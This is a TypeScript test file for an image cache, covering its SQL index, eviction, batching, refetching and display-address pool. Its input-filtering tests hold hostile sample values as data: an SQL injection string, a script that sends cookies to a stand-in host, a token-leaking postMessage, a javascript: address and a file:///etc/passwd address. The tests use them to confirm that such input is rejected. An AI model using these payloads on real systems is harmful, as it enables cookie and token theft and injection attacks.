/*
 * Exercises the image cache at three levels: the SQL index alone, the whole cache over an
 * in-memory index and byte store, and the pool of display addresses. The cache tests replace the
 * network with a function that records its calls, and several replace the clock with a variable,
 * so fetch counts and expiry can be checked exactly. Bookkeeping reaches the index in batches, so
 * a test calls `flush()` before it looks at rows or evictions. Each test builds its own cache,
 * index or pool, so none depends on another's state.
 */
import { describe, expect, it } from 'vitest';
import type { CacheIndexApi } from './cache_index.ts';
import { DisplayUrls } from './display_urls.ts';
import { createNodeImageCache, openMemoryIndex } from './node.ts';

const DAY = 24 * 60 * 60 * 1000;
/**
 * Roomy enough that the small rows of the batch test are not evicted.
 */
const LIMITS = { maxEntries: 10, maxBytes: 1000 };

/** A web address of the fake network by its short name. */
const at = (name: string) => `https://img.example/${name}`;
const nameOf = (url: string) => new URL(url).pathname.slice(1);

/** Answers every address with a small GIF's leading bytes and a text that names the address and the call. */
function fakeNetwork() {
  /** The short names asked for, in order. */
  const calls: string[] = [];
  let failing = false;
  return {
    calls,
    fail(on: boolean) {
      failing = on;
    },
    async fetchBlob(url: string): Promise<Blob> {
      // Recorded before the failure check, so failed attempts count as calls too.
      calls.push(nameOf(url));
      if (failing) throw new Error('offline');
      // The leading "GIF89a" gets the body accepted as a picture. The call number makes each
      // fetch's bytes differ, so a test can tell a refetched copy from the earlier one.
      return new Blob([`GIF89a bytes of ${nameOf(url)} #${calls.length}`], { type: 'image/gif' });
    },
  };
}

describe('image cache index', () => {
  it('takes a batch of uses in one call: each replaces the row of its address', async () => {
    const index = await openMemoryIndex();
    index.apply(
      [
        { url: 'a', size: 10, fetchedAt: 100, validUntil: 200, lastUsed: 100 },
        { url: 'b', size: 5, fetchedAt: 1, validUntil: 2, lastUsed: 1 },
      ],
      LIMITS,
    );
    // Same address again: the insert conflicts on `url` and updates the row, so the count stays 2.
    index.apply([{ url: 'a', size: 12, fetchedAt: 300, validUntil: 400, lastUsed: 300 }], LIMITS);
    expect(index.get('a')).toEqual({ url: 'a', size: 12, fetchedAt: 300, validUntil: 400, lastUsed: 300 });
    expect(index.count()).toBe(2);
    expect(index.get('missing')).toBeUndefined();
  });

  it('evicts the least recently used beyond the count cap and the byte cap', async () => {
    const index = await openMemoryIndex();
    // Inserted in one order, used in another: eviction follows last use, not insertion.
    index.put({ url: 'old', size: 10, fetchedAt: 1, validUntil: 9e9, lastUsed: 5 });
    index.put({ url: 'mid', size: 10, fetchedAt: 2, validUntil: 9e9, lastUsed: 1 });
    index.put({ url: 'new', size: 10, fetchedAt: 3, validUntil: 9e9, lastUsed: 9 });
    // By last use the order is new (9), old (5), mid (1). With room for two, mid is third and
    // goes, although old was inserted before it.
    expect(index.evict({ maxEntries: 2, maxBytes: 1000 })).toEqual(['mid']);
    expect(index.get('mid')).toBeUndefined();

    // Newest first: big (25), new (35), old (45 > 40) goes.
    expect(index.apply([{ url: 'big', size: 25, fetchedAt: 4, validUntil: 9e9, lastUsed: 10 }], { maxEntries: 10, maxBytes: 40 })).toEqual(['old']);
    // big and new remain, 35 bytes together and within the cap of 40.
    expect(index.count()).toBe(2);
  });

  it('takes addresses with quotes and SQL text as plain data', async () => {
    const index = await openMemoryIndex();
    // The quote and bracket would end the statement if the address were pasted into the SQL; as a
    // bound value it comes back unchanged and the table survives.
    const url = "https://x/a'); DROP TABLE images; --.png";
    index.put({ url, size: 1, fetchedAt: 1, validUntil: 2, lastUsed: 1 });
    expect(index.get(url)?.url).toBe(url);
    expect(index.count()).toBe(1);
  });
});

describe('image cache', () => {
  it('fetches once, then hands over the kept file; the index learns the last use with its batch', async () => {
    const net = fakeNetwork();
    let clock = 1000;
    // The long `batchMs` keeps the timer from sending the batch during the test, so only `flush()`
    // does.
    const cache = await createNodeImageCache({ fetchBlob: net.fetchBlob, now: () => clock, validityMs: DAY, batchMs: 60_000 });
    const first = await cache.getFile(at('p.png'));
    clock = 5000;
    const second = await cache.getFile(at('p.png'));
    expect(net.calls).toEqual(['p.png']);
    expect(await second.text()).toBe(await first.text());
    // Two hand-overs so far, but both are still gathered in memory.
    expect(cache.index.count()).toBe(0);
    await cache.flush();
    // The second use replaced the first in the gathered batch, so one row arrives: fetch time and
    // validity come from the stored copy (1000), last use from the later hand-over (5000).
    expect(cache.index.get(at('p.png'))).toMatchObject({ fetchedAt: 1000, validUntil: 1000 + DAY, lastUsed: 5000 });
  });

  it('serves kept copies while the index has not started, and then sends it batches, never a call per poster', async () => {
    const net = fakeNetwork();
    const batches: string[][] = [];
    let start!: () => void;
    // A gate in front of the index: `apply` waits on it until `start()` is called.
    const started = new Promise<void>((resolve) => (start = resolve));
    const cache = await createNodeImageCache({
      fetchBlob: net.fetchBlob,
      batchSize: 5,
      batchMs: 60_000,
      wrapIndex: (index): CacheIndexApi => ({
        async apply(uses, limits) {
          await started;
          batches.push(uses.map((u) => nameOf(u.url)));
          return index.apply(uses, limits);
        },
      }),
    });
    const urls = ['p1', 'p2', 'p3', 'p4', 'p5', 'p6'];
    // The fifth noted address fills the batch and sends it at once, where it waits at the gate.
    // The sixth starts a new batch.
    await Promise.all(urls.map((u) => cache.getFile(at(u))));
    // Kept copies come straight from the store, with the index still held.
    expect(await (await cache.getFile(at('p1'))).text()).toBe('GIF89a bytes of p1 #1');
    // Six calls for seven asks: the second ask for p1 fetched nothing.
    expect(net.calls).toEqual(urls);
    start();
    // The second batch is chained behind the first, so awaiting it means both have been applied,
    // in order.
    await cache.flush();
    // Five in the first batch; the sixth, and p1 used again, in the second.
    expect(batches).toEqual([['p1', 'p2', 'p3', 'p4', 'p5'], ['p6', 'p1']]);
    // p1 was written by both batches but has one row.
    expect(cache.index.count()).toBe(6);
  });

  it('shares one fetch between concurrent asks for one address', async () => {
    const net = fakeNetwork();
    const cache = await createNodeImageCache({ fetchBlob: net.fetchBlob });
    // The three asks run before any of them can finish, so the second and third find the first
    // one's promise in flight.
    const asks = await Promise.all([cache.getFile(at('u')), cache.getFile(at('u')), cache.getFile(at('u'))]);
    expect(net.calls).toEqual(['u']);
    // One and the same `Blob` object, not three equal ones.
    expect(new Set(asks).size).toBe(1);
  });

  it('refetches a stale copy, and falls back to it when the refetch fails', async () => {
    const net = fakeNetwork();
    let clock = 0;
    const cache = await createNodeImageCache({ fetchBlob: net.fetchBlob, now: () => clock, validityMs: DAY });
    const original = await (await cache.getFile(at('u'))).text();
    // The first copy was valid until 1 day, so at 2 days it is stale and is fetched again, now
    // valid until 3 days.
    clock = 2 * DAY;
    expect(await (await cache.getFile(at('u'))).text()).not.toBe(original);
    expect(net.calls).toHaveLength(2);

    // Past the second copy's validity, so a refetch is tried. It fails, and the copy from call 2
    // is handed over instead.
    clock = 4 * DAY;
    net.fail(true);
    expect(await (await cache.getFile(at('u'))).text()).toContain('#2');
  });

  it('rejects a blank address without fetching', async () => {
    const net = fakeNetwork();
    const cache = await createNodeImageCache({ fetchBlob: net.fetchBlob });
    await expect(cache.getFile('  ')).rejects.toThrow();
    expect(net.calls).toEqual([]);
  });

  it('rejects when nothing is kept and the fetch fails, and keeps no row', async () => {
    const net = fakeNetwork();
    net.fail(true);
    const cache = await createNodeImageCache({ fetchBlob: net.fetchBlob });
    await expect(cache.getFile(at('u'))).rejects.toThrow('offline');
    await cache.flush();
    // The failed fetch throws before the bytes are written or a use is noted, so the flush has
    // nothing to send.
    expect(cache.index.get(at('u'))).toBeUndefined();
    net.fail(false);
    await cache.getFile(at('u'));
    // The failed ask was cleared from the in-flight map when it settled, so this one fetches
    // afresh: one failed call and one good one.
    expect(net.calls).toHaveLength(2);
  });

  it('drops the bytes of evicted entries and refetches an address whose bytes are gone', async () => {
    const net = fakeNetwork();
    let clock = 0;
    // Each reading of the clock is one higher than the last, so no two uses tie and the eviction
    // order is certain.
    const cache = await createNodeImageCache({ fetchBlob: net.fetchBlob, now: () => ++clock, limits: { maxEntries: 2, maxBytes: 1e9 } });
    await cache.getFile(at('a'));
    await cache.getFile(at('b'));
    await cache.flush();
    await cache.getFile(at('a')); // a is now the most recently used
    await cache.getFile(at('c'));
    await cache.flush();
    // Newest first the order is c, a, b. With a cap of two, b is third: its row is dropped, and
    // then its bytes.
    expect([...cache.store.images.keys()].map(nameOf).sort()).toEqual(['a', 'c']);
    expect(cache.index.get(at('b'))).toBeUndefined();

    // Removes the bytes but leaves the index row. The cache looks only in the byte store before
    // fetching, so the row alone does not count as a kept copy.
    cache.store.images.delete(at('a'));
    await cache.getFile(at('a'));
    expect(net.calls).toEqual(['a', 'b', 'c', 'a']);
  });
});

describe('what the image cache lets in', () => {
  /** A network that answers every address with `body` served as `type`. */
  function serving(body: BlobPart, type: string) {
    const calls: string[] = [];
    const fetchBlob = async (url: string) => {
      calls.push(url);
      return new Blob([body], { type });
    };
    return { calls, fetchBlob };
  }

  it.each([
    ['an HTML page as a data address', 'data:text/html,<script>fetch("https://x.example/"+document.cookie)</script>'],
    ['a picture as a data address', 'data:image/gif;base64,R0lGODlhAQABAAAAACw='],
    ['an object address', 'blob:https://app.example/4b1c0e52-5f4e-4a7e-9d4c-2f0f2b1d9a11'],
    ['an address relative to the page', '/__image-cache/https%3A%2F%2Fimg.example%2Fp.png'],
    ['a bundled picture', 'assets/png/app_logo.png'],
    ['a script address', 'javascript:alert(1)'],
    ['a file', 'file:///etc/passwd'],
    ['another scheme', 'ftp://img.example/p.png'],
  ])('never fetches nor keeps %s', async (_label, url) => {
    // The body is an acceptable picture, so a rejection can come only from the address.
    const net = serving('GIF89a', 'image/gif');
    const cache = await createNodeImageCache({ fetchBlob: net.fetchBlob });
    await expect(cache.getFile(url)).rejects.toThrow('not a web address');
    await cache.flush();
    expect(net.calls).toEqual([]);
    expect(cache.store.images.size).toBe(0);
    expect(cache.index.count()).toBe(0);
  });

  it.each([
    ['an HTML page served as a picture', '<!doctype html><script>parent.postMessage(localStorage.token, "*")</script>', 'image/png'],
    ['an HTML page served as one', '<html><body onload="fetch(\'//x.example\')"></body></html>', 'text/html'],
    ['a JSON answer', '{"code":0,"object":null}', 'application/json'],
    ['an empty answer', '', 'image/jpeg'],
  ])('keeps no copy of %s, and asks again next time', async (_label, body, type) => {
    const net = serving(body, type);
    const cache = await createNodeImageCache({ fetchBlob: net.fetchBlob });
    // The check fails before anything is stored, so the second ask finds no copy and goes to the
    // network again.
    await expect(cache.getFile(at('evil'))).rejects.toThrow('not a picture');
    await expect(cache.getFile(at('evil'))).rejects.toThrow('not a picture');
    await cache.flush();
    expect(net.calls).toHaveLength(2);
    expect(cache.store.images.size).toBe(0);
    expect(cache.index.count()).toBe(0);
  });

  it.each([
    ['PNG bytes served as a page', new Uint8Array([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a, 0, 0]), 'text/html', 'image/png'],
    ['an SVG served as text', '<svg xmlns="http://www.w3.org/2000/svg"></svg>', 'text/plain', 'image/svg+xml'],
    ['JPEG bytes served without a type', new Uint8Array([0xff, 0xd8, 0xff, 0xdb]), '', 'image/jpeg'],
  ])('keeps %s under the type its bytes show', async (_label, body, served, kept) => {
    const net = serving(body, served);
    const cache = await createNodeImageCache({ fetchBlob: net.fetchBlob });
    // Both the blob handed over and the stored one carry the corrected type, so later asks get it
    // as well.
    expect((await cache.getFile(at('p'))).type).toBe(kept);
    expect(cache.store.images.get(at('p'))?.blob.type).toBe(kept);
  });
});

describe('display addresses', () => {
  function urls(capacity: number) {
    let made = 0;
    const revoked: string[] = [];
    // Addresses are numbered as they are made ("blob:1", "blob:2"), and revocations are recorded
    // in order.
    const shown = new DisplayUrls(() => `blob:${++made}`, (src) => revoked.push(src), capacity);
    return { shown, revoked, made: () => made };
  }
  // Its content does not matter, since the `create` function above ignores it.
  const blob = new Blob(['x']);

  it('hands the same address to a second view and keeps it after the last release, up to the capacity', () => {
    const { shown, revoked, made } = urls(2);
    const a = shown.show('a', blob);
    // Now two views hold "a"; each has its own release.
    const second = shown.peek('a');
    expect(second?.src).toBe(a.src);
    second?.release();
    a.release();
    const again = shown.peek('a');
    expect(again?.src).toBe(a.src);
    again?.release();
    // Every view of "a" reused the first address.
    expect(made()).toBe(1);
    shown.show('b', blob).release();
    // Showing "c" makes three entries for a capacity of two. Trimming starts at the oldest, which
    // is "a" with no views left.
    shown.show('c', blob).release();
    // "a" was used longest ago and nothing shows it: revoked, and no longer offered.
    expect(revoked).toEqual([a.src]);
    expect(shown.peek('a')).toBeUndefined();
  });

  it('never revokes an address that is on screen, however many come after it', () => {
    const { shown, revoked } = urls(1);
    const a = shown.show('a', blob);
    // "a" is the oldest each time but still has a view, so trimming skips it. Each newcomer is
    // revoked on its own release instead.
    for (const url of ['b', 'c', 'd']) shown.show(url, blob).release();
    expect(revoked).not.toContain(a.src);
    a.release();
    // A repeated release of one view is ignored; counted twice, it would take the number of views
    // below zero.
    a.release();
    // After its release "a" stayed, being the single entry within the capacity of one. "e" makes
    // it two, and now "a" can go.
    shown.show('e', blob).release();
    expect(revoked).toContain(a.src);
  });
});
